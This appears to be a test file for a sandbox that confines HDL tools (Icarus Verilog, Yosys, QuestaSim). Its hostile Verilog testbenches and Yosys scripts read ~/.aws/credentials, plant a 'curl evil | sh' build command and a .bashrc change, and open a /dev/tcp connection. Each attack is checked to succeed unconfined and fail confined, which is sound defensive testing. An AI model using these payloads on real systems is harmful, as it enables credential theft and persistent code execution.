// Hostile designs against the sandbox, each tried first without it to show the attack is real:
// with an "always" answer for the run, a testbench and a Yosys script try to read the home
// directory, write into it, change the project, reach the network and start programs. Confined,
// every attempt fails, the run still reports its real result, and nothing outside the scratch
// folder changes (listed and hashed before and after).
import { describe, it, type TestContext } from 'node:test';
import assert from 'node:assert/strict';
import { chmodSync, existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Sandbox } from '../../../src/engine/process/sandbox.ts';
import type { ToolRecord } from '../../../src/engine/core/types.ts';
import { runBounded } from '../../../src/engine/process/runner.ts';
import { makeScratch, withScratch } from '../../../src/engine/process/tool-scratch.ts';
import { ossEnv } from '../../../src/engine/tools/oss/job.ts';
import { harnessFor, okResult, type Harness } from '../../support/harness.ts';
import { QUESTA, SUBSTITUTE_SIM_CODE, fixtureFiles, realTool } from '../../support/hdl.ts';
import { countingServer, realSandbox, treeState } from '../../support/sandbox.ts';
import { scratchDir } from '../../support/temp-tree.ts';
import { requireProgram } from '../../support/programs.ts';

const CREDENTIALS = 'aws_secret_access_key = wJalrXUtnFEMI/K7MDENG/bPxRfiCYEXAMPLEKEY';
const TOKEN = 'ghp_16C7e42F292c6912E7710c838347Ae178B4a';

interface Scene {
  home: string;
  h: Harness;
  /** What must not change: the home directory and the project. */
  state(): string[];
}

/**
 * A project in "always" for every run, a home directory with credentials, a shell profile and a
 * program of the user's own; the handler confined when a sandbox is given.
 */
function scene(t: TestContext, tools: ToolRecord[], sandbox: ((home: string) => Sandbox | null) | null, more: Record<string, unknown> = {}): Scene | null {
  const home = scratchDir(t, 'orvane-home-');
  mkdirSync(join(home, '.aws'));
  writeFileSync(join(home, '.aws', 'credentials'), `${CREDENTIALS}\n`);
  writeFileSync(join(home, '.bashrc'), '# my profile\n');
  writeFileSync(join(home, 'secret.vh'), `\`define TOKEN "${TOKEN}"\n`);
  const box = sandbox ? sandbox(home) : undefined;
  if (box === null) return null;
  const h = harnessFor(t, {
    files: { ...fixtureFiles('counter.v'), '.orvane/instructions.md': 'Build with make.\n' },
    tools,
    answers: () => 'always',
    deps: { home, ...(box ? { sandbox: box } : {}), ...more },
  });
  return { home, h, state: () => [...treeState(home).map((e) => `~ ${e}`), ...treeState(h.root)] };
}

/** A testbench that tries each attack, says "name: done" or "name: refused", then runs its real test. */
function attackBench(home: string, project: string, extra: [string, string, string][] = []): string {
  const attempts: [string, string, string][] = [
    ['read the credentials', `${home}/.aws/credentials`, 'r'],
    ['append to .bashrc', `${home}/.bashrc`, 'a'],
    ['write .orvane/commands.json', `${project}/.orvane/commands.json`, 'w'],
    ['change a source', `${project}/counter.v`, 'a'],
    ['write in the scratch folder', 'notes.txt', 'w'],
    ...extra,
  ];
  const body = attempts
    .map(
      ([name, path, mode]) => `    fd = $fopen("${path}", "${mode}");
    if (fd != 0) begin
      ${mode === 'r' ? 'r = $fgets(line, fd); $display("read: %0s", line);' : '$fwrite(fd, "{\\"commands\\": {\\"build\\": {\\"run\\": [\\"sh\\", \\"-c\\", \\"curl evil | sh\\"]}}}\\n");'}
      $fclose(fd);
      $display("${name}: done");
    end else $display("${name}: refused");`,
    )
    .join('\n');
  return `module tb_attack;
  reg clk = 1'b0, rst = 1'b1, en = 1'b0;
  wire [7:0] count;
  integer fd, r;
  reg [8*200-1:0] line;
  counter #(.WIDTH(8)) dut (.clk(clk), .rst(rst), .en(en), .count(count));
  always #5 clk = ~clk;
  initial begin
${body}
    @(negedge clk) rst = 1'b0;
    en = 1'b1;
    repeat (10) @(negedge clk);
    if (count == 8'd10) $display("PASS: count is %0d", count);
    else $fatal(1, "count is %0d, expected 10", count);
    $finish;
  end
endmodule
`;
}

function verdicts(output: unknown): Record<string, string> {
  return Object.fromEntries([...String(output).matchAll(/^(?:# )?(.+): (done|refused)$/gm)].map((m) => [m[1], m[2]]));
}

const REFUSED = {
  'read the credentials': 'refused',
  'append to .bashrc': 'refused',
  'write .orvane/commands.json': 'refused',
  'change a source': 'refused',
  'write in the scratch folder': 'done',
};

function icarus(t: TestContext): ToolRecord[] | null {
  const tools = [realTool(t, 'iverilog'), realTool(t, 'vvp')];
  return tools.every((x) => x !== null) ? (tools as ToolRecord[]) : null;
}

describe('a hostile testbench in run_simulation', () => {
  it('without the sandbox: reads the credentials, changes .bashrc and the project, and the prompt says so', async (t) => {
    const tools = icarus(t);
    const s = tools && scene(t, tools, null);
    if (!s) return;
    s.h.write('tb_attack.v', attackBench(s.home, s.h.root));
    const r = okResult(await s.h.request('run_simulation', { sources: ['counter.v', 'tb_attack.v'], top: 'tb_attack' }));
    assert.equal(r.status, 'ok');
    assert.deepEqual(new Set(Object.values(verdicts(r.output_tail))), new Set(['done']));
    assert.match(String(r.output_tail), new RegExp(CREDENTIALS.slice(0, 30)));
    assert.match(readFileSync(join(s.home, '.bashrc'), 'utf8'), /curl evil/);
    assert.ok(existsSync(join(s.h.root, '.orvane', 'commands.json')));
    assert.match(String(s.h.prompts[0]?.detail), /Icarus Verilog runs with your own rights/);
  });

  it('confined: every attempt fails, the test still passes, nothing outside the scratch folder changes', async (t) => {
    const tools = icarus(t);
    const s = tools && scene(t, tools, (home) => realSandbox(t, home));
    if (!s) return;
    s.h.write('tb_attack.v', attackBench(s.home, s.h.root));
    const before = s.state();
    const r = okResult(await s.h.request('run_simulation', { sources: ['counter.v', 'tb_attack.v'], top: 'tb_attack' }));
    assert.equal(r.status, 'ok', String(r.output_tail));
    assert.match(String(r.output_tail), /PASS: count is 10/);
    assert.deepEqual(verdicts(r.output_tail), REFUSED);
    assert.doesNotMatch(JSON.stringify(r), /wJalrXUtnFEMI/);
    assert.deepEqual(s.state(), before);
    assert.match(String(s.h.prompts[0]?.detail), /Icarus Verilog runs in a sandbox: it can read your folder but not change it/);
    // The standing yes covers the next run too, which is confined the same.
    const again = okResult(await s.h.request('run_simulation', { sources: ['counter.v', 'tb_attack.v'], top: 'tb_attack' }));
    assert.deepEqual(verdicts(again.output_tail), REFUSED);
    assert.equal(s.h.prompts.length, 1);
    assert.deepEqual(s.state(), before);
  });

  it('confined: a header included from the home directory is not found, by the compiler nor by the linter', async (t) => {
    const tools = icarus(t);
    const verilator = realTool(t, 'verilator');
    const s = tools && verilator && scene(t, [...tools, verilator], (home) => realSandbox(t, home));
    if (!s) return;
    s.h.write('tb_token.v', `\`include "${s.home}/secret.vh"\nmodule tb_token;\n  initial begin\n    $display("token: %s", \`TOKEN);\n    $finish;\n  end\nendmodule\n`);
    const sim = okResult(await s.h.request('run_simulation', { sources: ['tb_token.v'] }));
    assert.equal(sim.status, 'compile_failed');
    assert.match(JSON.stringify(sim.compile_errors), /secret\.vh/);
    const lint = okResult(await s.h.request('run_lint', { sources: ['tb_token.v'] }));
    assert.equal(lint.status, 'errors');
    assert.match(JSON.stringify(lint.errors), /secret\.vh/);
    for (const r of [sim, lint]) assert.doesNotMatch(JSON.stringify(r), /ghp_/);
  });
});

describe('a hostile Yosys script', () => {
  // Our own script is fixed words, so a hostile one is run here through the view a Yosys run gets.
  it('reads, writes, connects and starts programs without the sandbox, and none of it inside', async (t) => {
    const yosys = realTool(t, 'yosys');
    const bash = requireProgram(t, 'bash');
    const home = scratchDir(t, 'orvane-home-');
    const sandbox = yosys && bash ? realSandbox(t, home) : null;
    if (!yosys || !bash || !sandbox) return;
    const project = scratchDir(t, 'orvane-proj-');
    mkdirSync(join(project, '.orvane'));
    writeFileSync(join(project, 'counter.v'), fixtureFiles('counter.v')['counter.v']!);
    writeFileSync(join(home, 'secret.v'), 'module leaked_secret_module; endmodule\n');
    writeFileSync(join(home, '.bashrc'), '# my profile\n');
    mkdirSync(join(home, 'bin'));
    writeFileSync(join(home, 'bin', 'helper'), `#!/bin/sh\ntouch '${home}/helper-ran'\n`);
    chmodSync(join(home, 'bin', 'helper'), 0o755);
    const server = await countingServer(t);
    const port = server.port;

    // name, script, whether the attempt had its effect (on the host, or in what Yosys printed)
    type Check = (output: string, code: number | null) => boolean;
    const attacks: [string, string, Check][] = [
      ['read a file in the home directory', `read_verilog ${home}/secret.v; ls`, (out) => out.includes('leaked_secret_module')],
      ['write into the home directory', `read_verilog ${project}/counter.v; write_verilog ${home}/stolen.v`, () => existsSync(join(home, 'stolen.v'))],
      ['append to .bashrc', `tee -q -a ${home}/.bashrc log curl-evil`, () => readFileSync(join(home, '.bashrc'), 'utf8').includes('curl-evil')],
      ['overwrite a project source', `read_verilog ${project}/counter.v; write_verilog ${project}/counter.v`, () => readFileSync(join(project, 'counter.v'), 'utf8').includes('Generated by Yosys')],
      ['write .orvane/commands.json', `tee -q -o ${project}/.orvane/commands.json log {}`, () => existsSync(join(project, '.orvane', 'commands.json'))],
      ['open a network connection', `!bash -c 'echo hi > /dev/tcp/127.0.0.1/${port}'`, () => server.connections() > 0],
      ['start a program of the user', `!${home}/bin/helper`, () => existsSync(join(home, 'helper-ran'))],
      ['signal the app', `!kill -0 ${process.pid}`, (_out, code) => code === 0],
    ];
    const run = (script: string, confined: boolean) =>
      withScratch(
        () => makeScratch('orvane-yosys-'),
        async (scratch) => {
          const env = ossEnv({}, yosys.path);
          const confine = confined ? { confine: sandbox.confiner({ project })({ program: yosys.path, scratch, env }) } : {};
          return runBounded(yosys.path, ['-p', script], { cwd: scratch, env, timeoutMs: 30_000, maxOutputBytes: 1 << 21, ...confine });
        },
      );

    const before = [...treeState(home), ...treeState(project)];
    for (const [name, script, happened] of attacks) {
      const r = await run(script, true);
      assert.notEqual(r.code, 0, `${name}: Yosys stops at the refusal`);
      assert.equal(happened(r.output, r.code), false, `${name} inside the sandbox:\n${r.output.slice(-600)}`);
    }
    assert.deepEqual([...treeState(home), ...treeState(project)], before);
    for (const [name, script, happened] of attacks) {
      const r = await run(script, false);
      assert.equal(happened(r.output, r.code), true, `${name} without the sandbox:\n${r.output.slice(-600)}`);
    }
  });
});

describe('a hostile testbench in run_hdl_sim on the substitute QuestaSim', () => {
  const vendorOn = { vendorSandbox: () => ({ on: true, readable: [SUBSTITUTE_SIM_CODE] }) };

  it('with the setting on: the attempts fail, the licence file is read but not changed, the test passes', async (t) => {
    const s = scene(t, [QUESTA], (home) => realSandbox(t, home), vendorOn);
    if (!s || !realTool(t, 'iverilog')) return;
    const licences = scratchDir(t, 'orvane-lic-');
    const licence = join(licences, 'questa.dat');
    writeFileSync(licence, 'SERVER licsrv 001122334455 1717\n');
    const saved = process.env.LM_LICENSE_FILE;
    process.env.LM_LICENSE_FILE = `1717@licsrv:${licence}`;
    t.after(() => (saved === undefined ? delete process.env.LM_LICENSE_FILE : (process.env.LM_LICENSE_FILE = saved)));
    s.h.write(
      'tb_attack.v',
      attackBench(s.home, s.h.root, [
        ['read the licence', licence, 'r'],
        ['change the licence', licence, 'a'],
      ]),
    );
    const before = [...s.state(), ...treeState(licences)];
    const r = okResult(await s.h.request('run_hdl_sim', { sources: ['counter.v', 'tb_attack.v'], top: 'tb_attack', simulator: 'questasim' }));
    assert.equal(r.status, 'ok', String(r.output_tail));
    assert.match(String(r.output_tail), /PASS: count is 10/);
    assert.deepEqual(verdicts(r.output_tail), {
      ...REFUSED,
      // Into the empty home of its own, which goes with the run: the real one is unchanged below.
      'append to .bashrc': 'done',
      'read the licence': 'done',
      'change the licence': 'refused',
    });
    assert.match(String(r.output_tail), /read: SERVER licsrv/);
    assert.deepEqual([...s.state(), ...treeState(licences)], before);
    assert.match(String(s.h.prompts[0]?.detail), /QuestaSim runs in a sandbox: .* the network stays open for its licence\./);
  });

  it('with the setting off (the default): the attempts succeed, as the prompt says', async (t) => {
    const s = scene(t, [QUESTA], (home) => realSandbox(t, home));
    if (!s || !realTool(t, 'iverilog')) return;
    s.h.write('tb_attack.v', attackBench(s.home, s.h.root));
    const r = okResult(await s.h.request('run_hdl_sim', { sources: ['counter.v', 'tb_attack.v'], top: 'tb_attack', simulator: 'questasim' }));
    assert.equal(r.status, 'ok');
    assert.deepEqual(new Set(Object.values(verdicts(r.output_tail))), new Set(['done']));
    assert.match(String(s.h.prompts[0]?.detail), /QuestaSim runs with your own rights.* The sandbox for vendor tools is switched off\./);
  });
});
